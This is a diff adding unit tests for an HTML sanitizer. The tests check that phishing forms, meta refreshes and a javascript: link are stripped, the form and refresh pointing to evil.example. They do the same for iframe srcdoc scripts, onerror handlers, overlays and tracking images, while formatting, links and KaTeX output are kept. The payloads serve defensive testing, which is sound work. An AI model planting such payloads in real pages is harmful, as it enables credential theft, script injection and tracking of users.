@@ -27,3 +27,47 @@ describe('rich text', () => {
     expect(w.html()).not.toContain('onerror');
   });
 });
+
+describe('the rich-text profile', () => {
+  it.each([
+    ['a style element', '<style>body{display:none}</style><p>文</p>', ['<style', 'display:none']],
+    ['a form with a password input', '<form action="https://evil.example"><input type="password" name="p"><button>登录</button></form>', ['<form', '<input', '<button', 'evil.example']],
+    ['a fixed overlay', '<div style="position:fixed;inset:0;z-index:9999;background:red">x</div>', ['position']],
+    ['a position hidden among other declarations', '<span style="color:red; POSITION : absolute;top:0">x</span>', ['POSITION', 'absolute']],
+    ['a tracking background', '<p style="background:url(https://t.example/p.gif)">x</p>', ['url(', 't.example']],
+    ['an error handler', '<img src="x" onerror="parent.hit=1">', ['onerror']],
+    ['a frame with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>', ['<iframe', 'srcdoc']],
+    ['a javascript: link', '<a href="javascript:alert(1)">点我</a>', ['javascript:']],
+    ['an SVG picture as data', '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">', ['svg+xml']],
+    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', ['<meta', 'evil.example']],
+  ])('removes %s', (_name, html, gone) => {
+    const out = sanitizeHtml(html);
+    for (const g of gone) expect(out).not.toContain(g);
+  });
+
+  it('keeps formatting, tables, raster images and links, which open outside the app', () => {
+    const out = sanitizeHtml(
+      '<p style="color:#c00;font-weight:bold">读</p><ul><li>一</li></ul><table><tr><td>格</td></tr></table>' +
+        '<img src="https://img.example/a.png"><img src="data:image/png;base64,iVBORw0KGgo="><a href="https://example.com/x">链接</a>',
+    );
+    expect(out).toContain('<p style="color:#c00;font-weight:bold">读</p>');
+    expect(out).toContain('<li>一</li>');
+    expect(out).toContain('<td>格</td>');
+    expect(out).toContain('src="https://img.example/a.png"');
+    expect(out).toContain('src="data:image/png;base64,iVBORw0KGgo="');
+    expect(out).toContain('<a href="https://example.com/x" target="_blank" rel="noopener noreferrer">链接</a>');
+  });
+
+  it('keeps formula output: its classes, inline sizes and drawn parts', async () => {
+    const katex = (await import('katex')).default;
+    const html = katex.renderToString('\\frac{a}{b}+\\sqrt{x^2}', { throwOnError: false });
+    const out = sanitizeHtml(html);
+    const doc = new DOMParser().parseFromString(out, 'text/html');
+    const original = new DOMParser().parseFromString(html, 'text/html');
+    expect(doc.querySelectorAll('[class]').length).toBe(original.querySelectorAll('[class]').length);
+    expect(doc.querySelectorAll('[style]').length).toBe(original.querySelectorAll('[style]').length);
+    expect(doc.querySelector('.katex-html')?.getAttribute('aria-hidden')).toBe('true');
+    expect(doc.querySelector('svg path')).not.toBeNull();
+    expect(doc.querySelector('annotation')?.textContent).toBe('\\frac{a}{b}+\\sqrt{x^2}');
+  });
+});
